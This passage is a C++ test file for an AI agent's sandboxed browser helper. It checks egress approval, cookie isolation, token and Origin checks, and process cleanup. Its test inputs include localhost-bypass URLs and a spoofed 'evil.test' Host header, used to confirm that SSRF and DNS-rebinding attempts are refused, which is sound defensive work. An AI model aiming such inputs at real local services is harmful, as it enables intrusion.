        EXPECT_TRUE(answer.has_value());
        return answer ? std::make_pair(answer->status, json::parse(answer->body, nullptr, false))
                      : std::make_pair(0, json());
    };
    const auto opened = post("/sessions", {{"persistent_profile", false}});
    ASSERT_EQ(opened.first, 200);
    const std::string session = "/sessions/" + opened.second.at("session_id").get<std::string>();
    const std::size_t reached_before = outside->requests().size();

    const std::string answered = outside_origin("cdn") + "/answered";
    json navigated;
    std::thread navigation([&] { navigated = post(session + "/navigate", {{"url", answered}}).second; });
    json questions = json::array();
    for (int attempt = 0; attempt < 10 && questions.empty(); ++attempt) {
        questions = post(session + "/egress/questions", {{"wait_ms", 20000}}).second.value("questions", json::array());
    }
    ASSERT_EQ(questions.size(), 1u) << questions;
    EXPECT_EQ(questions[0].at("url"), answered);
    EXPECT_EQ(questions[0].at("method"), "GET");
    ASSERT_TRUE(questions[0].at("wait_ms_left").is_number_unsigned());
    EXPECT_LE(questions[0].at("wait_ms_left").get<std::uint64_t>(), static_cast<std::uint64_t>(answer_limit_ms));
    const auto settled = post(session + "/egress/answers",
                              {{"answers", json::array({{{"id", questions[0].at("id")}, {"allow", false},
                                                         {"reason", "not in this test"}}})}});
    EXPECT_EQ(settled.second, (json{{"settled", 1}}));
    navigation.join();
    EXPECT_EQ(navigated, (json{{"final_url", answered}, {"refused", "egress denied: not in this test"}}));

    const std::string unanswered = outside_origin("cdn") + "/unanswered";
    EXPECT_EQ(post(session + "/navigate", {{"url", unanswered}}).second,
              (json{{"final_url", unanswered},
                    {"refused", fmt::format("egress denied: no verdict from the egress guard within {} ms, so it is "
                                            "refused",
                                            answer_limit_ms)}}));
    EXPECT_EQ(post(session + "/egress/answers", {{"answers", json::array({{{"id", 1}}})}}).first, 400);
    EXPECT_EQ(outside->requests().size(), reached_before);
    EXPECT_EQ(client.request("DELETE", base_url + session).bearer_auth(*token).send(never)->status, 200);
}

TEST_F(ChromiumHelper, SessionsHaveTheirOwnCookieJarAndDownloadsLandUnderTheRoot) {
    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/cookie?a")}}, "alpha").is_error);
    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/")}}, "alpha").is_error);
    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/")}}, "beta").is_error);
    std::vector<std::optional<std::string>> cookies;
    for (const auto& request : pages->requests()) {
        if (request.path() == "/") cookies.push_back(request.header("Cookie"));
    }
    ASSERT_GE(cookies.size(), 2u);
    EXPECT_EQ(cookies[cookies.size() - 2], "jar=a");
    EXPECT_EQ(cookies.back(), std::nullopt);
    EXPECT_NE(tool->session_for("alpha"), tool->session_for("beta"));

    const auto dest = downloads.path() / "got.txt";
    auto downloaded = call({{"kind", "download"}, {"url", shop("/file.txt")}, {"dest_path", dest.string()}});
    ASSERT_FALSE(downloaded.is_error) << downloaded.output;
    std::ifstream in(dest);
    std::string body((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    EXPECT_EQ(body, "file body");

    ASSERT_FALSE(call({{"kind", "new_tab"}, {"url", shop("/search?q=tab")}}).is_error);
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}).output).at("title"), "Results");
    ASSERT_FALSE(call({{"kind", "close_tab"}}).is_error);
    EXPECT_NE(json::parse(call({{"kind", "get_state"}}).output).at("title"), "Results");
}

TEST_F(ChromiumHelper, RequestsWithoutTheTokenOrFromPagesAreRefused) {
    auto client = qorva_egress::EgressClient::make_default();
    const auto never = qorva_runtime::CancelToken::never();
    auto anonymous = client.request("POST", base_url + "/sessions").json(json{{"persistent_profile", false}}).send(never);
    ASSERT_TRUE(anonymous.has_value());
    EXPECT_EQ(anonymous->status, 401);
    auto token = load_or_create_helper_token();
    ASSERT_TRUE(token.has_value());
    auto from_page = client.request("POST", base_url + "/sessions")
                         .bearer_auth(*token)
                         .header("Origin", "http://shop.test")
                         .json(json{{"persistent_profile", false}})
                         .send(never);
    EXPECT_EQ(from_page->status, 403);
    auto rebound = client.request("GET", base_url + "/sessions/s1/state").bearer_auth(*token).header("Host", "evil.test").send(never);
    EXPECT_EQ(rebound->status, 403);
}

TEST_F(ChromiumHelper, TheBackendLaunchesTheHelperAndTheToolsEndStopsIt) {
    const std::string url = "http://127.0.0.1:" + std::to_string(free_port());
    auto supervisor = launching_supervisor(url);
    auto backend = std::make_shared<CamoufoxBackend>(url, test_policy, supervisor);
    // The launched helper is the one beside this test program, in the build's bin directory.
    tk::EnvScope rules{{"QUORVEL_BROWSER_HOST_RULES", "MAP *.test 127.0.0.1"}};
    std::uint32_t pid = 0;
    {
        BrowserTool launched(test_policy, backend, supervisor, downloads.path());
        auto out = launched.execute({{"op", {{"kind", "navigate"}, {"url", shop("/")}}}});
        ASSERT_FALSE(out.is_error) << out.output;
        pid = supervisor->helper_pid();
        ASSERT_NE(pid, 0u);
        EXPECT_TRUE(std::filesystem::exists(pid_dir() / (*launched.session_for("") + ".pid")));
    }
    // Killed processes may linger a moment before they are reaped.
    bool gone = false;
    for (int i = 0; i < 100 && !gone; ++i) {
        gone = ::kill(-static_cast<pid_t>(pid), 0) != 0;
        if (!gone) std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    EXPECT_TRUE(gone) << "the helper's process group is still alive";
    EXPECT_TRUE(supervisor->records().empty());
}

// With every origin allowed, a page that the proxy refuses (addresses the origin policy does not
// judge) is answered as refused, not as loaded, and nothing connects.
TEST_F(ChromiumHelper, APageTheProxyRefusesIsAnsweredAsRefused) {
    const BrowserPolicy open(PolicyAction::Allow, {}, {});
    const std::string url = "http://127.0.0.1:" + std::to_string(free_port());
    auto supervisor = launching_supervisor(url);
    BrowserTool browser(open, std::make_shared<CamoufoxBackend>(url, open, supervisor), supervisor, downloads.path());
    const std::string port = std::to_string(inner->port());
    const std::size_t connections_before = inner_connections();
    for (const std::string& target :
         {"http://[::]:" + port + "/", "http://[::127.0.0.1]:" + port + "/", "http://LOCALHOST.:" + port + "/"}) {
        const auto out = browser.execute({{"op", {{"kind", "navigate"}, {"url", target}}}});
        EXPECT_TRUE(out.is_error) << target << ": " << out.output;
        EXPECT_THAT(out.output, HasSubstr("policy denied: ")) << target;
    }
    EXPECT_EQ(inner_connections(), connections_before);
}

// A name the proxy finds resolving to a refused address (here mapped to localhost) is refused
// when it is looked up, after the browser asked for it: every operation that loads it answers
// "policy denied", the tab is not left on it, and the inner server sees no connection.
TEST_F(ChromiumHelper, ALoadRefusedAtTheNamesLookupIsAnsweredAsRefused) {
    const BrowserPolicy open(PolicyAction::Allow, {}, {});
    const std::string url = "http://127.0.0.1:" + std::to_string(free_port());
    auto supervisor = launching_supervisor(url);
    tk::EnvScope rules{
        {"QUORVEL_BROWSER_HOST_RULES", "MAP loop.test localhost, MAP *.test 127.0.0.1"}};
    BrowserTool browser(open, std::make_shared<CamoufoxBackend>(url, open, supervisor), supervisor,
                        downloads.path());
    const auto run = [&](json op) { return browser.execute({{"op", std::move(op)}}); };
    const std::string loop = "http://loop.test:" + std::to_string(inner->port()) + "/";
    const std::size_t connections_before = inner_connections();

    const auto navigated = run({{"kind", "navigate"}, {"url", loop}});
    EXPECT_TRUE(navigated.is_error) << navigated.output;
    EXPECT_THAT(navigated.output, HasSubstr("policy denied: "));
    EXPECT_THAT(json::parse(run({{"kind", "get_state"}}).output).at("url").get<std::string>(),
                ::testing::Not(HasSubstr("loop.test")));

    const auto opened = run({{"kind", "new_tab"}, {"url", loop}});
    EXPECT_TRUE(opened.is_error) << opened.output;
    EXPECT_THAT(opened.output, HasSubstr("policy denied: "));

    ASSERT_FALSE(run({{"kind", "navigate"}, {"url", shop("/to-loop")}}).is_error);
    ASSERT_FALSE(run({{"kind", "snapshot"}}).is_error);
    const auto clicked = run({{"kind", "click"}, {"target", "e1"}});
    EXPECT_TRUE(clicked.is_error) << clicked.output;
    EXPECT_THAT(clicked.output, HasSubstr("policy denied: "));
    EXPECT_THAT(json::parse(run({{"kind", "get_state"}}).output).at("url").get<std::string>(),
                ::testing::Not(HasSubstr("loop.test")));

    const auto fetched = run({{"kind", "download"},
                              {"url", loop + "file"},
                              {"dest_path", (downloads.path() / "f").string()}});
    EXPECT_TRUE(fetched.is_error) << fetched.output;
    EXPECT_THAT(fetched.output, HasSubstr("policy denied: "));
    EXPECT_EQ(inner_connections(), connections_before);
}

// Only a download operation writes a file, into the downloads folder: a page that downloads
// by itself afterwards writes nothing, and no staging folder is left.
TEST_F(ChromiumHelper, APagesOwnDownloadWritesNothing) {
    const auto dest = downloads.path() / "got.txt";
    auto downloaded =
        call({{"kind", "download"}, {"url", shop("/file.txt")}, {"dest_path", dest.string()}});
    ASSERT_FALSE(downloaded.is_error) << downloaded.output;
    // Shown once loaded, the page has clicked its link.
    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/self-download")}}).is_error);
    ASSERT_FALSE(call({{"kind", "get_state"}}).is_error);
    std::vector<std::string> entries;
    for (const auto& entry : std::filesystem::directory_iterator(downloads.path()))
        entries.push_back(entry.path().filename().string());
    std::sort(entries.begin(), entries.end());
    EXPECT_EQ(entries, (std::vector<std::string>{"got.txt"}));
}

/// Processes whose environment holds `entry` ("TMPDIR=/x/tmp"-style prefixes match too).
std::vector<pid_t> processes_with_environment(const std::string& prefix) {
    std::vector<pid_t> found;
    for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
        const std::string name = entry.path().filename().string();
        if (name.empty() || !std::isdigit(static_cast<unsigned char>(name[0]))) continue;
        std::ifstream in(entry.path() / "environ", std::ios::binary);
        std::string environment((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        std::size_t start = 0;
        while (start < environment.size()) {
            auto end = environment.find('\0', start);
            if (end == std::string::npos) end = environment.size();
            if (std::string_view(environment).substr(start, end - start).starts_with(prefix)) {
                found.push_back(static_cast<pid_t>(std::stoi(name)));
                break;
            }
            start = end + 1;
        }
    }
    return found;
}

// The browser writes only inside a private folder of the temporary directory, which is gone
// when the helper has exited, and every process of the browser has ended and been reaped by then.
TEST_F(ChromiumHelper, TheBrowserLeavesNoFilesOrProcessesBehind) {
    tk::TempDir temp;
    auto listening = std::make_shared<std::pair<std::mutex, std::optional<std::string>>>();
    auto said = std::make_shared<std::condition_variable>();
    auto helper = qorva_runtime::ProcessBuilder(QORVA_BROWSER_HELPER)
                      .args({"--port", "0", "--policy", policy_to_json(test_policy), "--host-resolver-rules",
                             "MAP *.test 127.0.0.1"})
                      .env("XDG_RUNTIME_DIR", runtime->path().string())
                      .env("TMPDIR", temp.path().string())
                      .stdout_null()
                      .stderr_lines([listening, said](std::string_view line) {
                          constexpr std::string_view mark = "listening on ";
                          const auto at = line.find(mark);
                          if (at == std::string_view::npos) return;
                          std::lock_guard lock(listening->first);
                          listening->second = std::string(line.substr(at + mark.size()));
                          said->notify_all();
                      })
                      .spawn();
    ASSERT_TRUE(helper.has_value()) << helper.error().display();
    std::string url;
    {
        std::unique_lock lock(listening->first);
        said->wait_for(lock, std::chrono::seconds(60), [&] { return listening->second.has_value(); });
        ASSERT_TRUE(listening->second.has_value()) << "the helper did not start";
        url = *listening->second;
    }
    ASSERT_TRUE(wait_healthy(url));
    {
        BrowserTool own(test_policy, std::make_shared<CamoufoxBackend>(url, test_policy),
                        std::make_shared<SidecarSupervisor>(SupervisorSettings{downloads.path() / "own-pids"}),
                        downloads.path());
        auto out = own.execute({{"op", {{"kind", "navigate"}, {"url", shop("/")}}}});
        ASSERT_FALSE(out.is_error) << out.output;
    }
    std::vector<std::string> inside;
    for (const auto& entry : std::filesystem::directory_iterator(temp.path())) inside.push_back(entry.path().filename().string());
    ASSERT_EQ(inside.size(), 1u);
    EXPECT_TRUE(inside[0].starts_with("quorvel-browser-")) << inside[0];
    const std::string browser_tmp = "TMPDIR=" + (temp.path() / inside[0] / "tmp").string();
    EXPECT_FALSE(processes_with_environment(browser_tmp).empty()) << "the browser does not use its private folder";

    // Only the helper gets the signal; it ends the browser and its processes itself.
    ASSERT_EQ(::kill(helper->pid(), SIGTERM), 0);
    auto ended = helper->wait(qorva_runtime::CancelToken::never());
    ASSERT_TRUE(ended.has_value());
    EXPECT_EQ(ended->status.code(), 0);
    EXPECT_EQ(processes_with_environment(browser_tmp), std::vector<pid_t>{});
    EXPECT_TRUE(std::filesystem::is_empty(temp.path()));
}

} // namespace
